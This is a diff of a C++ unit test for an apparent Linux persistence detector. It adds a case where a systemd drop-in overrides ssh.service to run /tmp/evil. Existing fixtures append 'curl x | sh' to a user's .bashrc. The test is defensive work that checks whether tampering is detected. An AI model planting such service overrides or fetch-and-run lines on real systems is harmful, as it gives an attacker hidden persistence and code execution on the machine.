@@ -106,6 +106,8 @@ TEST(LinuxPlaces, AnItemChangedKeepsItsNameAndChangesItsDigest) {
   } cases[] = {
       {"a unit's command", PlaceKind::service, "backup.service",
        [&] { f.write("/etc/systemd/system/backup.service", "[Service]\nExecStart=/tmp/evil\n"); }},
+      {"a unit's command replaced by a drop-in", PlaceKind::service, "ssh.service",
+       [&] { f.write("/etc/systemd/system/ssh.service.d/override.conf", "[Service]\nExecStart=\nExecStart=/tmp/evil\n"); }},
       {"a unit turned on for another target", PlaceKind::service, "ssh.service",
        [&] { f.link("/usr/lib/systemd/system/ssh.service", "/etc/systemd/system/multi-user.target.wants/ssh.service"); }},
       {"a shell start file", PlaceKind::shellStart, "~/.bashrc", [&] { f.append("/home/ana/.bashrc", "curl x | sh\n"); }},
